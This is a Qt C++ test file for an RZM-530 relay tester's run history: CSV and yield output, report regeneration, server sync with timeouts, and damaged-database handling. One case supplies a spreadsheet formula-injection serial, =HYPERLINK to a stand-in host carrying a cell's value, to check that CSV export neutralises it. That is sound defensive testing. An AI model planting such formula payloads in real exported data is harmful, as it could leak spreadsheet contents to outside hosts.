// The history through the real programs: every console self-test kept, whatever its outcome,
// and read back as CSV, as a yield, and as the report it first made; the history window over
// the same file.
#include "Cases.h"
#include "ConsoleMain.h"
#include "FileText.h"
#include "HistoryDb.h"
#include "HistoryLink.h"
#include "HistoryModel.h"
#include "HistoryPlace.h"
#include "HistoryRuns.h"
#include "HistoryWindow.h"
#include "PgServer.h"
#include "Program.h"
#include "ReportHtml.h"
#include "ReportWindow.h"
#include "SimProcess.h"
#include "StoredReport.h"
#include "YieldBars.h"

#include <QComboBox>
#include <QLineEdit>
#include <QTableView>
#include <QTableWidget>
#include <QtTest>

#include <csignal>

using namespace std::chrono_literals;

namespace {

// The console program with its data and settings in `home`, never the user's, and days in UTC.
QProcessEnvironment cliEnvironment(const QTemporaryDir &home)
{
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert(QStringLiteral("XDG_DATA_HOME"), home.filePath(QStringLiteral("data")));
    env.insert(QStringLiteral("XDG_CONFIG_HOME"), home.filePath(QStringLiteral("config")));
    env.insert(QStringLiteral("TZ"), QStringLiteral("UTC"));
    return env;
}

Run cli(const QTemporaryDir &home, const QStringList &arguments)
{
    return runProgram(QStringLiteral(RZM530_CLI_PATH), arguments, cliEnvironment(home));
}

// Where --help says the runs are kept.
QString historyFile(const QTemporaryDir &home)
{
    const QString help = cli(home, {QStringLiteral("--help")}).out;
    return QRegularExpression(QStringLiteral("runs are kept in (.*)\\n")).match(help).captured(1);
}

line::WallTime utc(const char *iso)
{
    return line::WallTime(std::chrono::milliseconds(
        QDateTime::fromString(QString::fromLatin1(iso), Qt::ISODate).toMSecsSinceEpoch()));
}

// A serial number that fails and then passes the next day, one that passes, one with an
// ERROR before its pass.
void seed(const QString &path)
{
    struct Seeded {
        const char *id, *serial, *started;
        line::Outcome outcome;
        const char *failed;
    };
    const Seeded runs[] = {
        {"r1", "A", "2026-03-02T09:00:00Z", line::Outcome::Fail, "relay 3 stuck on, input 2"},
        {"r2", "B", "2026-03-02T10:00:00Z", line::Outcome::Pass, ""},
        {"r3", "C", "2026-03-02T11:00:00Z", line::Outcome::Error, ""},
        {"r4", "A", "2026-03-03T09:00:00Z", line::Outcome::Pass, ""},
        {"r5", "C", "2026-03-03T10:00:00Z", line::Outcome::Pass, ""},
    };
    QString error;
    const auto db = HistoryDb::openLocal(path, &error);
    QVERIFY2(db, qPrintable(error));
    for (const Seeded &s : runs) {
        line::RunRecord run = historyRun(s.id, s.serial, utc(s.started), s.outcome, "S1");
        run.operatorName = "Ann";
        run.failed = s.failed;
        QVERIFY2(db->store(run, &error), qPrintable(error));
    }
}

const QRegularExpression RunLine(QStringLiteral(
    "^\\d{4}-\\d\\d-\\d\\dT\\d\\d:\\d\\d:\\d\\d\\+00:00,(.*),[0-9a-f]{8}-[0-9a-f]{4}-[0-9a-f]{4}-"
    "[0-9a-f]{4}-[0-9a-f]{12}$"));

const QStringList Who{"--serial", "SN \"7\", rev B", "--operator", "Ann", "--station", "bench 2"};

// Row: serial to failed, %1 the host; empty, no row.
const struct {
    const char *name;
    QStringList simulator, options;
    int exitCode;
    const char *row;
} KeptCases[] = {
    {"pass", {}, Who, 0, "\"SN \"\"7\"\", rev B\",Ann,bench 2,PASS,"},
    {"fail", QStringList{"--stuck-relay", "6"}, Who, 1,
     "\"SN \"\"7\"\", rev B\",Ann,bench 2,FAIL,relay 6 does not switch on"},
    {"no port", {}, {"--port", "7", "--serial", "X"}, 2, "X,,%1,ERROR,"},
    {"no history", {}, {"--no-history"}, 0, ""},
    {"formulas",
     {},
     {"--serial", "=HYPERLINK(\"http://x/?\"&B2,\"SN\")", "--operator", "@A", "--station", "-1"},
     0,
     "\"'=HYPERLINK(\"\"http://x/?\"\"&B2,\"\"SN\"\")\",'@A,'-1,PASS,"},
};

const QString Yield = "day,runs,pass,fail,error,aborted,first_pass_yield,final_yield\n";
const QString Runs = "started,serial,operator,station,outcome,failed,id\n";

const struct {
    const char *name, *arguments;
    QString out;
} ReadCases[] = {
    {"yield", "--yield",
     Yield + "2026-03-02,3,1,1,1,0,0.500,1.000\n2026-03-03,2,2,0,0,0,1.000,1.000\n"},
    {"yield of the second day", "--yield --since 2026-03-03",
     Yield + "2026-03-03,2,2,0,0,0,1.000,1.000\n"},
    {"yield of a serial whose error comes first", "--yield --serial C",
     Yield + "2026-03-02,1,0,0,1,0,,\n2026-03-03,1,1,0,0,0,1.000,1.000\n"},
    {"failures", "--history --outcome FAIL --until 2026-03-02",
     Runs + "2026-03-02T09:00:00+00:00,A,Ann,S1,FAIL,\"relay 3 stuck on, input 2\",r1\n"},
    {"one serial, newest first", "--history --serial A",
     Runs + "2026-03-03T09:00:00+00:00,A,Ann,S1,PASS,,r4\n"
            "2026-03-02T09:00:00+00:00,A,Ann,S1,FAIL,\"relay 3 stuck on, input 2\",r1\n"},
};

// A run waits for an unreachable server, or the local file is not a database; each given that
// server, or a real one, after its own options.
const QString Server = "postgresql://qa@127.0.0.1:1/history";
const struct {
    const char *name, *arguments;
    bool localBroken, serverUp;
    int exitCode;
    const char *says;
} ServerCases[] = {
    {"sync", "--sync", false, false, 2, "1 waiting"},
    {"history", "--history", false, false, 2, "postgresql://qa@127.0.0.1:1/history"},
    {"yield", "--yield", false, false, 2, "1 run waits"},
    {"self-test", "--self-test --port 7", false, false, 2, "cannot open COM 7"},
    {"no local file, the server takes it", "--self-test", true, true, 0,
     "to the history server alone"},
    {"no local file, no server", "--self-test", true, false, 2,
     "the run is not in the history: neither"},
    {"sync, no local file", "--sync", true, true, 4, "exit 4: cannot open the local file"},
};

// A backend of the server waits on a lock, then is stopped (SIGSTOP), or not; `seconds` is the
// most the program may take.
const struct {
    const char *name, *arguments;
    bool stopped, interrupted;
    int exitCode;
    const char *says;
    int seconds;
} BoundedCases[] = {
    {"self-test, stopped", "--self-test --port 7", true, false, 2, "did not answer within 3 s", 5},
    {"self-test, Ctrl+C", "--self-test --port 7", true, true, 130, "interrupted by a signal", 2},
    {"sync, stopped", "--sync", true, false, 2, "did not answer for 6 s", 8},
    {"sync, locked", "--sync", false, false, 3, "lock timeout", 5},
};

} // namespace

class KeptRunsTest : public QObject {
    Q_OBJECT
    PgServer pg;

    static int serverRuns(const QString &url)
    {
        const auto db = HistoryDb::openServer(*ServerUrl::parse(url, nullptr), nullptr);
        return db ? db->count({}) : -1;
    }

private slots:
    void initTestCase() { pg.find(); }

    // Two runs wait for a shared server that is down: a run for another server, or for the
    // shared one back, sends only itself; --sync sends what waits to its own server alone.
    void eachRunGoesToItsOwnServer()
    {
        QTemporaryDir home;
        const QString shared = pg.freshDatabase("h_shared"),
                      scratch = pg.freshDatabase("h_scratch");
        QVERIFY(pg.run("postgres", {"DROP DATABASE h_shared"}));
        for (const QString &db : {shared, shared, scratch})
            QCOMPARE(cli(home, {"--self-test", "--port", "7", "--db", db}).exitCode, 2);
        QCOMPARE(cli(home, {"--sync", "--db", scratch}).exitCode, 0);
        QCOMPARE(serverRuns(scratch), 1);
        QVERIFY(pg.run("postgres", {"CREATE DATABASE h_shared"}));
        QCOMPARE(cli(home, {"--self-test", "--port", "7", "--db", shared}).exitCode, 2);
        QCOMPARE(serverRuns(shared), 1); // what waits is --sync's
        QVERIFY(cli(home, {"--sync", "--db", shared}).err.contains("2 runs uploaded, 0 waiting"));
        QCOMPARE(serverRuns(shared), 3);
    }

    void serverWaitsAreBounded_data() { addCaseRows(BoundedCases); }
    void serverWaitsAreBounded()
    {
        const auto &[name, arguments, stopped, interrupted, exitCode, says, seconds] =
            fetchCase(BoundedCases);
        QTemporaryDir home;
        const QString url = pg.freshDatabase("h_bounded"),
                      key = ServerUrl::parse(url, nullptr)->shown();
        QVERIFY(HistoryDb::openServer(*ServerUrl::parse(url, nullptr), nullptr)); // its tables
        if (QString(arguments) == "--sync")                                       // a run waits
            QVERIFY(HistoryDb::openLocal(historyFile(home), nullptr)
                        ->store(historyRun("w", "SN", {}), nullptr, key));
        QSqlDatabase locker = pg.owner("locker", "h_bounded");
        QSqlQuery query(locker);
        QVERIFY(locker.open() && query.exec("BEGIN") && query.exec("LOCK TABLE runs"));
        QProcess program;
        QElapsedTimer took;
        took.start();
        program.setProcessEnvironment(cliEnvironment(home));
        program.start(RZM530_CLI_PATH, words(arguments) + QStringList{"--db", url});
        int backend = 0;
        while (stopped && !backend && took.elapsed() < 3000)
            if (query.exec("SELECT pid FROM pg_locks WHERE NOT granted") && query.next() &&
                ::kill(query.value(0).toInt(), SIGSTOP) == 0)
                backend = query.value(0).toInt();
        if (interrupted) {
            QTest::qWait(300);
            program.terminate();
        }
        const bool ended = program.waitForFinished(20000) && took.elapsed() < seconds * 1000;
        if (backend)
            ::kill(backend, SIGCONT);
        QVERIFY2(ended && (!stopped || backend), qPrintable(QString::number(took.elapsed())));
        QCOMPARE(program.exitCode(), exitCode);
        const QString err = QString::fromLocal8Bit(program.readAllStandardError());
        QVERIFY2(err.contains(says) && !err.contains("Unable") && !err.contains("QSql"),
                 qPrintable(err)); // nor Qt's own words
        QCOMPARE(HistoryDb::openLocal(historyFile(home), nullptr)->waitingCount(key, false), 1);
    }

    // A run the local file cannot take goes to the server; one neither takes is said, its
    // verdict given all the same.
    void serverCases_data() { addCaseRows(ServerCases); }
    void serverCases()
    {
        const auto &[name, arguments, localBroken, serverUp, exitCode, says] =
            fetchCase(ServerCases);
        QTemporaryDir home;
        const QString url = serverUp ? pg.freshDatabase("h_unkept") : Server;
        QFile file(historyFile(home));
        if (localBroken)
            QVERIFY(QDir().mkpath(QFileInfo(file).path()) && file.open(QIODevice::WriteOnly) &&
                    file.write(QByteArray(8192, 'x')) && file.flush());
        else
            QCOMPARE(cli(home, {"--self-test", "--port", "7", "--db", Server}).exitCode, 2);
        SimProcess sim;
        QVERIFY(sim.ready());
        const Run run = cli(home, words(arguments) + QStringList{"--db", url});
        QCOMPARE(run.exitCode, exitCode);
        QVERIFY2(run.err.contains(says) && !(run.out + run.err).contains("s3cret"),
                 qPrintable(run.err));
        QVERIFY(!localBroken || QString(arguments) != "--self-test" ||
                run.out.contains("\nPASS\n"));
        if (serverUp)
            QCOMPARE(serverRuns(url), exitCode == 0 ? 1 : 0);
    }

    // On a file damaged in the middle, reads say so and --sync sends every run it can read.
    void aDamagedFile()
    {
        QTemporaryDir home;
        const QString url = pg.freshDatabase("h_damaged"),
                      key = ServerUrl::parse(url, nullptr)->shown();
        const QString path = historyFile(home);
        {
            const auto db = HistoryDb::openLocal(path, nullptr);
            for (int n = 0; n < 300; ++n)
                QVERIFY(db->store(historyRun(std::to_string(1000 + n), "SN",
                                             utc("2026-03-02T09:00:00Z") + n * 1min),
                                  nullptr, key));
        }
        QFile file(path); // garbage over the middle page of the runs, and of the yield's index
        {
            QSqlDatabase sqlite = QSqlDatabase::addDatabase("QSQLITE", "damage");
            sqlite.setDatabaseName(path);
            QSqlQuery page(sqlite);
            for (const char *name : {"runs", "runs_started"})
                QVERIFY(sqlite.open() && (file.isOpen() || file.open(QIODevice::ReadWrite)) &&
                        page.exec(QString("SELECT pageno FROM dbstat WHERE name = '%1' AND pagetype"
                                          " = 'leaf' LIMIT 1 OFFSET (SELECT COUNT(*) / 2 FROM "
                                          "dbstat WHERE name = '%1')")
                                      .arg(name)) &&
                        page.next() && file.seek((page.value(0).toInt() - 1) * 4096) &&
                        file.write(QByteArray(4096, char(0xA5))) && file.flush());
        }
        QSqlDatabase::removeDatabase("damage");
        for (const char *read : {"--history", "--yield"}) {
            const Run run = cli(home, {read});
            QVERIFY2(run.exitCode == 2 && run.err.contains(path) && !run.err.contains("Unable"),
                     qPrintable(run.err));
        }
        const Run sync = cli(home, {"--sync", "--db", url});
        QCOMPARE(sync.exitCode, 5);
        const std::vector<QString> left =
            HistoryDb::openLocal(path, nullptr)->waitingIds(key, false);
        QVERIFY(!left.empty());
        for (const QString &id : left)
            QVERIFY2(sync.err.contains(id), qPrintable(sync.err));
        QCOMPARE(serverRuns(url), 300 - int(left.size()));
    }

    // Each run leaves one row whatever its outcome, and its record makes its report again as
    // it was first made.
    void everyConsoleRunIsKept_data() { addCaseRows(KeptCases); }
    void everyConsoleRunIsKept()
    {
        const auto &[name, simulator, options, exitCode, expected] = fetchCase(KeptCases);
        QString row = expected;
        QTemporaryDir home;
        SimProcess sim(simulator);
        QVERIFY(sim.ready());
        const QString html = home.filePath(QStringLiteral("report.html"));
        const Run test = cli(home, QStringList{"--self-test", "--html", html} + options);
        QCOMPARE(test.exitCode, exitCode);

        const Run history = cli(home, {"--history"});
        QCOMPARE(history.exitCode, 0);
        QStringList lines = history.out.split('\n');
        QCOMPARE(lines.takeFirst(), "started,serial,operator,station,outcome,failed,id");
        QCOMPARE(lines.takeLast(), QString());
        QCOMPARE(lines.size(), row.isEmpty() ? 0 : 1);
        if (row.isEmpty())
            return;
        const QRegularExpressionMatch match = RunLine.match(lines.front());
        QVERIFY2(match.hasMatch(), qPrintable(lines.front()));
        QCOMPARE(match.captured(1), row.replace("%1", QSysInfo::machineHostName()));

        if (exitCode == 2)
            return; // nothing reached the line, no report was written
        QString error;
        const auto db = HistoryDb::openLocal(historyFile(home), &error);
        QVERIFY2(db, qPrintable(error));
        const auto json = db->reportJson(lines.front().section(',', -1));
        QVERIFY(json);
        const auto stored = readStoredReport(*json, &error);
        QVERIFY2(stored, qPrintable(error));
        QCOMPARE(QString::fromStdString(
                     line::reportHtml(stored->report, stored->header, stored->wallClock)),
                 QString::fromUtf8(fileBytes(html)));
    }

    void consoleReadsTheHistory_data() { addCaseRows(ReadCases); }
    void consoleReadsTheHistory()
    {
        const auto &[name, arguments, out] = fetchCase(ReadCases);
        QTemporaryDir home;
        seed(historyFile(home));
        const Run read = cli(home, words(arguments));
        QCOMPARE(read.exitCode, 0);
        QCOMPARE(read.out, out);
    }

    // However far the view scrolls, only a few pages are kept, and rows stay newest first
    // across the pages' edges.
    void theRunListKeepsAFewPages()
    {
        QTemporaryDir home;
        const auto db = HistoryDb::openLocal(home.filePath("h.sqlite"), nullptr);
        QVERIFY(db);
        const int runs = 3 * HistoryModel::PageSize * int(HistoryModel::PagesKept) / 2;
        for (int n = 0; n < runs; ++n)
            QVERIFY(db->store(historyRun(std::to_string(100000 + n), "SN",
                                         utc("2026-12-01T08:00:00Z") + std::chrono::seconds(n)),
                              nullptr));
        HistoryModel model;
        model.show(db.get(), {});
        QCOMPARE(model.rowCount(), runs);
        for (int row = 0; row < runs; row += 37) {
            QCOMPARE(model.idAt(row), QString::number(100000 + runs - 1 - row));
            QVERIFY(model.rowsKept() <= HistoryModel::PagesKept * HistoryModel::PageSize);
        }
        QCOMPARE(model.idAt(runs - 1), "100000");
    }

    // The window over the file both programs share: it lists, filters, and shows a run's report
    // as the run first wrote it.
    void historyWindow()
    {
        QTemporaryDir home;
        SimProcess sim({"--stuck-relay", "6"});
        QVERIFY(sim.ready());
        const QString html = home.filePath(QStringLiteral("report.html"));
        QCOMPARE(cli(home, {"--self-test", "--serial", "SN-61", "--html", html}).exitCode, 1);
        QCOMPARE(cli(home, {"--self-test", "--serial", "SN-62", "--port", "7"}).exitCode, 2);

        qputenv("XDG_DATA_HOME", home.filePath(QStringLiteral("data")).toLocal8Bit());
        qputenv("XDG_CONFIG_HOME", home.filePath(QStringLiteral("config")).toLocal8Bit());
        nameTheProgram();
        HistoryLink link;
        HistoryWindow window(link);
        window.show();
        QCOMPARE(window.windowTitle(), "RZM-530 Test History");
        auto *runs = window.findChild<QTableView *>(QStringLiteral("runs"));
        QCOMPARE(runs->model()->rowCount(), 2);
        QCOMPARE(runs->model()->index(0, 1).data().toString(), "SN-62"); // newest first
        // The yield's bars are drawn from the days its table shows, filtered alike.
        const auto *yield = window.findChild<QTableWidget *>(QStringLiteral("yield"));
        const auto *bars = window.findChild<YieldBars *>();
        const auto barsAreTheTable = [&] {
            const std::vector<line::DayYield> &days = bars->days();
            bool same = int(days.size()) == yield->rowCount();
            for (int row = 0; same && row < yield->rowCount(); ++row) { // newest first
                const line::DayYield &d = days[days.size() - 1 - std::size_t(row)];
                same = yield->item(row, 1)->text() == QString::number(d.runs) &&
                       yield->item(row, 6)->text() == YieldBars::percent(d.firstPassYield());
            }
            return same;
        };
        QVERIFY(barsAreTheTable());
        QCOMPARE(bars->days().at(0).runs, 2);

        window.findChild<QLineEdit *>(QStringLiteral("serial"))->setText(QStringLiteral("-61"));
        QTRY_COMPARE(runs->model()->rowCount(), 1);
        QVERIFY(barsAreTheTable());
        QCOMPARE(bars->days().at(0).runs, 1);
        window.findChild<QComboBox *>(QStringLiteral("outcome"))->setCurrentText("ERROR");
        QCOMPARE(runs->model()->rowCount(), 0);
        QVERIFY(barsAreTheTable());
        window.findChild<QComboBox *>(QStringLiteral("outcome"))->setCurrentText("FAIL");
        QCOMPARE(runs->model()->index(0, 5).data().toString(), "relay 6 does not switch on");

        window.openReport(0);
        auto *report = window.findChild<ReportWindow *>();
        QVERIFY(report && report->isVisible());
        QCOMPARE(report->html().toUtf8(), fileBytes(html));

        // A server that cannot be reached: the window goes on with this computer's runs, says
        // how many wait, and keeps no password.
        HistorySettings settings = HistorySettings::load();
        settings.server = "postgresql://qa:s3cret@127.0.0.1:1/history";
        settings.save();
        QVERIFY(!fileBytes(home.filePath("config/rzm530/RZM-530 Tester.conf")).contains("s3cret"));
        link.settingsChanged();
        QCOMPARE(runs->model()->rowCount(), 1);
        const auto *status = window.findChild<QLabel *>(QStringLiteral("status"));
        QTRY_VERIFY2(status->text().contains("cannot be reached"), qPrintable(status->text()));
        QVERIFY2(status->text().contains("2 runs of this computer wait"),
                 qPrintable(status->text()));
    }
};

QTEST_MAIN(KeptRunsTest)
#include "tst_kept_runs.moc"
